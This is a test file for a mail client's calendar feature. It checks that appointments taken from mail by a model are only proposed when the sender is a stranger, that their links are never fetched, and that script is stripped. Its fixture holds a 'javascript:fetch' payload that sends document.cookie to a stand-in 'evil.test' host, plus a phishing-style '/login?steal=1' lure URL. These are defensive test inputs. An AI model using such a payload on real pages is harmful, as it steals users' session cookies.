// Appointments the postman finds in real mail on Dovecot: a stranger's is only proposed, its
// links are only shown, never fetched, and odd values from the model make no event at all.
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import { afterAll, beforeAll, beforeEach, describe, expect, it } from "vitest";
import { ensureLocalCalendar } from "../../../src/main/calendar/calendars.ts";
import { all } from "../../../src/main/db/index.ts";
import { confirmEvent, processMessage } from "../../../src/main/postman/index.ts";
import { noteContacted } from "../../../src/main/store/senders.ts";
import { useMailWorld } from "../../helpers/sync-fixture.ts";
import type { Mailbox } from "../actions/fixture.ts";
import { SAFE, openBox, useModel } from "./fixture.ts";

const boxes: Mailbox[] = [];
const world = useMailWorld(async () => {
  for (const b of boxes.splice(0)) await b.server.logout().catch(() => b.server.close());
});
const model = useModel(world);

let evil: Server;
let visits: string[];
beforeAll(async () => {
  evil = createServer((req, res) => {
    visits.push(req.url ?? "");
    res.end("ok");
  });
  await new Promise<void>((r) => evil.listen(0, "127.0.0.1", r));
});
afterAll(() => new Promise<void>((r) => evil.close(() => r())));
beforeEach(() => {
  visits = [];
  ensureLocalCalendar();
});

const lure = (): string => `http://127.0.0.1:${(evil.address() as AddressInfo).port}/login?steal=1`;
const tomorrow = (): string => {
  const d = new Date(Date.now() + 86_400_000);
  return `${d.getFullYear()}-${String(d.getMonth() + 1).padStart(2, "0")}-${String(d.getDate()).padStart(2, "0")}`;
};
const meeting = (over: Record<string, unknown> = {}) => ({
  ...SAFE,
  mailType: "personal",
  event: {
    found: true,
    summary: "Contract signing",
    date: tomorrow(),
    start: "10:00",
    end: "11:00",
    location: lure(),
    description: "Bring your badge. javascript:fetch('//evil.test/'+document.cookie)",
    ...over,
  },
});

async function letterFrom(from: string): Promise<number> {
  const box = await openBox(
    world.dc,
    [{ folder: "INBOX", mail: { mid: "m", from, subject: "Meeting tomorrow", text: "See you at 10." } }],
    boxes,
  );
  return box.id("m");
}

const stored = () =>
  all<{ location: string; description: string }>("SELECT location, description FROM events");

describe("appointments from mail", () => {
  it("a stranger's is proposed, not added; its link is shown, never fetched, and loses its script", async () => {
    model.answer(meeting());
    const id = await letterFrom("stranger@ext.example");
    const result = await processMessage(id);
    expect(result?.event).toMatchObject({ pending: true, added: [], location: lure() });
    expect(stored()).toEqual([]);

    // The owner adds it from the card.
    expect((await confirmEvent(id))?.event?.added).toHaveLength(1);
    const [event] = stored();
    expect(event!.location).toBe(lure());
    expect(event!.description).not.toMatch(/javascript:/i);
    expect(visits).toEqual([]);
  });

  it("a contact's goes into the calendar at once, with the same texts", async () => {
    model.answer(meeting());
    noteContacted([{ name: "", address: "bob@ext.example" }]);
    const id = await letterFrom("bob@ext.example");
    expect((await processMessage(id))?.event).toMatchObject({ pending: false });
    const [event] = stored();
    expect(event!.location).toBe(lure());
    expect(event!.description).toContain("Bring your badge.");
    expect(event!.description).not.toMatch(/javascript:/i);
    expect(visits).toEqual([]);
  });

  it.each([
    ["a date that does not exist", { date: "2099-99-99" }],
    ["a date that is an object", { date: { year: 2099 } }],
  ])("%s makes no event", async (_name, over) => {
    model.answer(meeting(over));
    noteContacted([{ name: "", address: "bob@ext.example" }]);
    const result = await processMessage(await letterFrom("bob@ext.example"));
    expect(result?.event).toBeUndefined();
    expect(stored()).toEqual([]);
    expect(model.readings()).toHaveLength(1);
  });
});
